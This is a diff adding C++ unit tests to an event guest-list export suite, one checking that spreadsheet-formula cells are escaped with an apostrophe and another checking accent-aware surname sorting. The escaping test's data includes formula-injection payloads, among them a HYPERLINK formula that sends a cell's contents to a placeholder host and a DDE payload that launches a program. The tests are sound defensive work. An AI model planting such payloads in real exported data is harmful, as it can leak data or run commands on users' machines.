@@ -2,6 +2,9 @@
 #include "core/dates.h"
 
 #include "core/services.h"
+#include "event/guestimport.h"
+#include "event/importrows.h"
+#include "reports/reporttables.h"
 #include "core/tests/support/core_fakes.h"
 #include "core/tests/support/temphome.h"
 #include "eventxmlfixture.h"
@@ -213,6 +216,61 @@ TEST_F(ExportTest, TabSeparatedForTheClipboardQuotesOnlyWhatNeedsIt)
     ASSERT_EQ(lines.size(), 7u);
     EXPECT_EQ(lines[1], "Smith, Jr.\tBob");
     EXPECT_EQ(lines[3], "\xD0\x98\xD0\xB2\xD0\xB0\xD0\xBD\xD0\xBE\xD0\xB2\xD0\xB0\t\"Line1\r\nLine2\"");
+}
+
+// A cell a spreadsheet would run as a formula goes out behind an apostrophe; numbers,
+// phone numbers and plain text go out as they are; the import reads each back unchanged.
+TEST_F(ExportTest, FormulaCellsAreGuardedAndReadBackUnchanged)
+{
+    const struct {
+        std::string Value, Written;
+    } cases[] = {
+        {"=HYPERLINK(\"http://x.test/?\"&B2,\"open\")", "\"'=HYPERLINK(\"\"http://x.test/?\"\"&B2,\"\"open\"\")\""},
+        {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
+        {"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
+        {"-2+3+cmd", "'-2+3+cmd"},
+        {"\tindented", "'\tindented"},
+        {"\r=1+1", "\"'\r=1+1\""},
+        {"'=1+1", "''=1+1"}, // its own apostrophe survives the import
+        {"''@x", "'''@x"},
+        {"+49 30 1234-56", "+49 30 1234-56"},
+        {"-12,50", "\"-12,50\""},
+        {"-3.25", "-3.25"},
+        {"+(0)30/123", "+(0)30/123"},
+        {"-", "-"},
+        {"'quoted'", "'quoted'"},
+        {"a=b", "a=b"},
+        {"", ""},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.Value);
+        const std::string line = JoinExportValues({c.Value, "x"}, ",", "\"");
+        EXPECT_EQ(line, c.Written + ",x");
+        const std::vector<std::string> read = ReadImportLine(line, ",");
+        ASSERT_EQ(read.size(), 2u);
+        EXPECT_EQ(UnguardFormulaCell(read[0]), c.Value);
+    }
+}
+
+// Names beginning with an umlaut or accent sort where the report tables put them.
+TEST_F(ExportTest, NamesSortInTheReportsCollation)
+{
+    for (const char* name : {"Zander", "\xC3\x96zdemir", "Berg", "\xC3\x89mile", "\xC3\x84hler"}) {
+        TGenericDataSet* d = event->AddNewGuest()->GetDataset();
+        d->SetField("SURNAME", name);
+        d->SetField("TEAM", "U");
+    }
+    const std::vector<std::string> expected = {"\xC3\x84hler", "Berg", "\xC3\x89mile", "\xC3\x96zdemir", "Zander"};
+    EXPECT_EQ(Surnames("SURNAME|FIRSTNAME", "TEAM==U"), expected);
+    std::vector<TQV_Guest*> report;
+    for (int32_t i = 0; i < event->GetGuestList().GetCount(); ++i)
+        if (event->GetGuestList().GetGuest(i)->GetDataset()->GetField("TEAM") == "U")
+            report.push_back(event->GetGuestList().GetGuest(i));
+    SortGuests(report, "SURNAME|FIRSTNAME");
+    std::vector<std::string> reportNames;
+    for (TQV_Guest* g : report)
+        reportNames.push_back(g->GetDataset()->GetField("SURNAME"));
+    EXPECT_EQ(reportNames, expected);
 }
 
 TEST_F(ExportTest, SortKeysAndConditionsSelectAsTheReportDoes)
